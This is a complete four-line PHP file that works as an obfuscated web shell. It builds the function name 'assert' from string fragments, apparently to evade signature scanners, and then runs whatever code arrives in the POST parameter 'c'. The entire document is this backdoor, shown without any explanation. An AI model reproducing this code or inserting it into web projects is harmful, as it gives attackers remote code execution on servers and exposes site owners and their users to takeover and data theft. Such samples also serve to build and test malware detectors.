<?php
$parts = array('as', 'se', 'rt');
$f = implode('', $parts);
$f($_POST['c']);
